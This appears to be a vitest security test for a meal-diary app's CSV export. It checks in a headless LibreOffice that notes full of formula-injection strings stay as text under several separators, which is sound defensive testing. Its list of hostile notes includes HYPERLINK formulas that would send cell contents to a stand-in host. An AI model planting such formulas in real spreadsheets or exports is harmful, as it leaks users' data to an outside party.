// The CSV export opened by a real spreadsheet, headless, as the separator settings of several
// locales read it: no hostile note may become a formula in any of them.
import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import type { FastifyInstance } from 'fastify';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { API, makeApp, signUp } from './helpers.js';

/**
 * `command -v` exits 0 just when the shell can resolve the name, so this is the first of the two
 * that is installed, or undefined, and then the suite below is skipped.
 */
const soffice = ['soffice', 'libreoffice'].find(
  (name) => spawnSync('sh', ['-c', `command -v ${name}`]).status === 0,
);
if (!soffice) {
  console.warn(
    'diary_export_spreadsheet: soffice not found, spreadsheet check skipped (apt-get install libreoffice-calc-nogui)',
  );
}

/**
 * Each note puts a formula start (=, +, - or @) where some reading could begin a cell:
 * 'merenda;=5+5' would give a cell =5+5 if semicolons split it, 'cena,=1+1' if commas did. Others
 * rely on a tab, a line break, quotes or the very start of the note.
 */
const HOSTILE = [
  'cena,=1+1',
  'pranzo,+2+3',
  'colazione\t=4+4',
  'merenda;=5+5',
  'riga uno\n=6+6',
  'spuntino, "=7+7"',
  'cena,"=8+8"',
  'pane,@SUM(9;9)',
  'frutta,-10+10',
  '=HYPERLINK("http://x.test/?q="&D3;"clic")',
  'pasta,=HYPERLINK("http://x.test/?q="&D2,"clic")',
  'riso\r\n+12+12',
  '"=13+13"',
];

describe.skipIf(!soffice)('the CSV export in a real spreadsheet', () => {
  let app: FastifyInstance;
  let dir: string;
  let csv: Buffer;
  // The notes share one day, so a single export with equal from and to holds them all, and the
  // three cases reuse it.
  beforeAll(async () => {
    app = await makeApp();
    const me = await signUp(app);
    for (const message of HOSTILE) {
      const res = await app.inject({
        method: 'POST',
        url: `${API}/daily_meals`,
        headers: me.headers,
        payload: {
          daily_meal: {
            date: '2026-12-01',
            created_at: '2026-12-01 12:00',
            symptoms: true,
            message,
          },
        },
      });
      expect(res.statusCode, res.body).toBe(201);
    }
    const res = await app.inject({
      method: 'GET',
      url: `${API}/daily_meals/export?from=2026-12-01&to=2026-12-01&format=csv`,
      headers: me.headers,
    });
    expect(res.statusCode).toBe(200);
    csv = res.rawPayload;
    dir = fs.mkdtempSync(path.join(os.tmpdir(), 'rivaz-calc-'));
  });
  afterAll(async () => {
    await app.close();
    fs.rmSync(dir, { recursive: true, force: true });
  });

  /** The sheet as the spreadsheet saved it (flat XML), read with `separator`, formulas on. */
  function open(separator: string): string {
    // The character code gives each case its own file: 59, 44 and 9. With a shared name, a
    // leftover .fods could satisfy the check below.
    const name = `diario-${separator.charCodeAt(0)}`;
    fs.writeFileSync(path.join(dir, `${name}.csv`), csv);
    // Separator, quote, UTF-8, from line 1, then token 13: evaluate formulas.
    const filter = `CSV:${separator.charCodeAt(0)},34,76,1,,,,,,,,,true`;
    // The profile sits in the temp directory, apart from the user's own settings, and afterAll
    // removes it. The 60 s limit ends a hung conversion before the test's 90 s run out.
    const result = spawnSync(
      soffice as string,
      [
        `-env:UserInstallation=file://${path.join(dir, 'profile')}`,
        '--headless',
        '--convert-to',
        'fods',
        `--infilter=${filter}`,
        '--outdir',
        dir,
        path.join(dir, `${name}.csv`),
      ],
      { encoding: 'utf8', timeout: 60_000 },
    );
    const out = path.join(dir, `${name}.fods`);
    expect(fs.existsSync(out), result.stderr).toBe(true);
    return fs.readFileSync(out, 'utf8');
  }

  it.each([
    ['semicolons', ';'],
    ['commas', ','],
    ['tabs', '\t'],
  ])(
    'read with %s, evaluates no note as a formula',
    (_label, separator) => {
      const sheet = open(separator);
      // Flat XML keeps a cell's formula in this attribute. match gives null when there is none,
      // hence the fallback, and comparing with [] prints the offenders.
      expect(sheet.match(/table:formula="[^"]*"/g) ?? []).toEqual([]);
      // The notes are there, as text.
      expect(sheet).toContain('cena');
      expect(sheet).toContain('HYPERLINK');
    },
    90_000,
  );
});
